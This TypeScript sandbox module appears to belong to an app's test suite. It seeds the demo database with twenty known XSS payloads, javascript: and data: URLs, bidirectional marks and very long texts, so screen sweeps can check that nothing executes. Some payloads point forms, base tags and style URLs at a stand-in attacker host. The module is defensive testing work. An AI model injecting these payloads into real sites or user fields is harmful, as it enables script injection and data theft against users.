/**
 * Scenarios for the screen sweeps. "filled" gives the demo account something on every screen (orders in each
 * state, a rated and a running order, invited friends). "hostile" is "filled" with every text the service sends
 * replaced by known markup and script payloads, very long texts, direction marks, emoji and zero-width
 * characters, and every link and picture address by a javascript: or data: one, written into the seeded rows
 * of each module's tables. A payload that runs raises `window.__hostile` or opens a dialog.
 * Owns no tables; registered last, so every other module's tables and scenarios exist.
 */
import type Database from 'better-sqlite3'
import type { SandboxContext, SandboxModule } from '../context.ts'
import { orderExtras } from './orderExtras.ts'
import { orderFlow } from './orderFlow.ts'
import { profile } from './profile.ts'

const RUN = 'window.__hostile=(window.__hostile||0)+1'

/** Twenty known payloads: the ones the rich-text rewriting is tested with, each made to report when it runs, and more. */
export const HOSTILE_PAYLOADS: readonly string[] = [
  `<p>说明</p><script>${RUN};alert(1)</script>`,
  `<img src="a.png" onerror="${RUN};alert(1)">`,
  `<IMG SRC="a.png" ONLOAD="${RUN}">`,
  `<a href="javascript:${RUN};alert(1)">点我</a>`,
  '<a href="jav&#x09;ascript&colon;alert(1)">点我</a>',
  `<iframe src="javascript:parent.${RUN}"></iframe>正文`,
  `<svg><script>${RUN}</script><circle r="1"/></svg>`,
  '<form action="https://evil.example/"><input name="p"><button>提交</button></form>',
  '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=javascript:alert(1)">正文',
  '<style>body{display:none}</style>正文',
  '<img src="a.png" srcset="https://evil.example/x.png 2x">',
  '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
  '<p style="background:URL(https://evil.example/t.png)">正文</p>',
  '<p style="width:expression(alert(1))">正文</p>',
  '<div style="position: fixed; inset: 0">遮罩</div>',
  `"><script>${RUN}</script><"`,
  `{{constructor.constructor('${RUN}')()}}`,
  `<svg onload="${RUN}">`,
  `<details open ontoggle="${RUN}">`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`,
]

const BIDI = '\u202Eعربي\u202C \u200Fשלום\u200E'
const EMOJI = '👩‍👩‍👧‍👦🧖🏻‍♀️🇨🇳'
const ZERO_WIDTH = 'a\u200Bb\u200Cc\u200Dd\uFEFFe'
/** Ten thousand characters, half of them one unbroken Latin word, half Chinese. */
export const LONG_TEXT = `${'W'.repeat(5000)}${'长'.repeat(5000)}`

/** Addresses no screen may follow or load. */
export const HOSTILE_ADDRESSES: readonly string[] = [
  `javascript:${RUN};alert(1)`,
  `data:text/html,<script>${RUN}</script>`,
  'data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>',
  `JaVaScRiPt:${RUN}`,
]

/** A short field's value: a payload wrapped in direction marks, emoji and zero-width characters; every fourth a long text. */
function textValue(k: number): string {
  if (k % 4 === 3) return `${HOSTILE_PAYLOADS[k % HOSTILE_PAYLOADS.length]}${LONG_TEXT}`
  return `${HOSTILE_PAYLOADS[k % HOSTILE_PAYLOADS.length]}${BIDI}${EMOJI}${ZERO_WIDTH}`
}

/** A rich text: every payload, the marks and a long text in one. */
const RICH = `${HOSTILE_PAYLOADS.join('')}<p>${BIDI}${EMOJI}${ZERO_WIDTH}</p><p>${LONG_TEXT}</p>`

const address = (k: number): string => HOSTILE_ADDRESSES[k % HOSTILE_ADDRESSES.length] as string

/** JSON kept in a column: addresses become hostile addresses and texts payloads; numbers and keys stay. */
function bendJson(raw: string, k: number): string {
  let value: unknown
  try {
    value = JSON.parse(raw)
  } catch {
    return raw
  }
  let n = k
  const walk = (v: unknown, key: string): unknown => {
    if (Array.isArray(v)) return v.map((item) => walk(item, key))
    if (v && typeof v === 'object') return Object.fromEntries(Object.entries(v).map(([kk, item]) => [kk, walk(item, kk)]))
    if (typeof v !== 'string') return v
    if (/url|image|avatar|file|link|src/i.test(key)) return address(n++)
    if (key === '' || /text|desc|name|title|content|nick|tag/i.test(key)) return textValue(n++)
    return v
  }
  return JSON.stringify(walk(value, ''))
}

export interface Fields {
  /** Names, titles, notes, messages, reasons, coupon rules, addresses. */
  text?: string[]
  /** HTML shown through the rich-text view. */
  rich?: string[]
  /** Picture and link addresses (or the file names they are made from). */
  address?: string[]
  /** JSON columns whose texts and addresses are bent in place. */
  json?: string[]
}

/** Every text field the service sends, by the table it is kept in. */
export const HOSTILE_FIELDS: Record<string, Fields> = {
  users: { text: ['nickname', 'address'], address: ['avatar'] },
  im_groups: { text: ['name'] },
  goods_cates: { text: ['title'], address: ['image'] },
  goods: { text: ['goods_name'], rich: ['detail', 'order_information'], json: ['images'] },
  massagers: { text: ['nickname', 'memo'], rich: ['order_information'], address: ['avatar'], json: ['tags'] },
  massager_album: { address: ['file'] },
  comments: { text: ['nickname', 'content'], address: ['avatar'], json: ['images'] },
  banners: { text: ['title'], address: ['image', 'value'] },
  meals: { text: ['title', 'desc'] },
  app_versions: { text: ['content'] },
  addresses: { text: ['consignee', 'address', 'address_detail'] },
  coupons: { text: ['title', 'content'] },
  places: { text: ['name', 'address', 'city'] },
  balance_records: { text: ['title', 'sub_title'] },
  member_cards: { text: ['title'] },
  cancel_reasons: { text: ['content'] },
  profile_texts: { text: ['title', 'description'], rich: ['rule'] },
  complaint_options: { text: ['title'] },
  service_tels: { text: ['desc'] },
  info_texts: { rich: ['content'] },
  im_profiles: { text: ['nick'], address: ['avatar'] },
  im_messages: { json: ['payload'] },
  orders: { text: ['goods_name', 'consignee', 'address', 'address_detail', 'user_note', 'refund_reason', 'refund_remark'], address: ['goods_image'] },
  child_orders: { text: ['goods_name'] },
  order_comments: { text: ['content'] },
  join_applications: { text: ['name'] },
  real_names: { text: ['name'] },
  withdraw_accounts: { text: ['name'] },
}

function columnsOf(db: Database.Database, table: string): Set<string> {
  const rows = db.prepare<[string], { name: string }>('SELECT name FROM pragma_table_info(?)').all(table)
  return new Set(rows.map((r) => r.name))
}

/** Rewrites the listed columns of every row; tables or columns a module does not have (yet) are passed over. */
export function makeHostile(ctx: SandboxContext): void {
  const db = ctx.db
  let k = 0
  for (const [table, fields] of Object.entries(HOSTILE_FIELDS)) {
    const have = columnsOf(db, table)
    if (have.size === 0) continue
    const kinds: [keyof Fields, (raw: string, k: number) => string][] = [
      ['text', (_raw, n) => textValue(n)],
      ['rich', () => RICH],
      ['address', (_raw, n) => address(n)],
      ['json', (raw, n) => bendJson(raw, n)],
    ]
    const rows = db.prepare<[], Record<string, unknown>>(`SELECT rowid AS hostile_rowid, * FROM ${table}`).all()
    for (const row of rows) {
      for (const [kind, value] of kinds) {
        for (const column of fields[kind] ?? []) {
          if (!have.has(column)) continue
          const raw = row[column]
          if (kind === 'json' && typeof raw !== 'string') continue
          db.prepare(`UPDATE ${table} SET ${column} = ? WHERE rowid = ?`).run(value(String(raw ?? ''), k++), row.hostile_rowid)
        }
      }
    }
  }
}

/** Data for every screen of the demo account, from the scenarios of the modules that own it. */
function fill(ctx: SandboxContext): void {
  for (const [module, name] of [
    [orderFlow, 'orders-all-states'],
    [orderExtras, 'rate-and-extend'],
    [profile, 'demo-invited'],
  ] as const) {
    module.scenarios?.[name]?.(ctx)
  }
}

export const hostile: SandboxModule = {
  name: 'hostile',
  migrations: [],
  scenarios: {
    filled: fill,
    hostile(ctx) {
      fill(ctx)
      makeHostile(ctx)
    },
  },
}
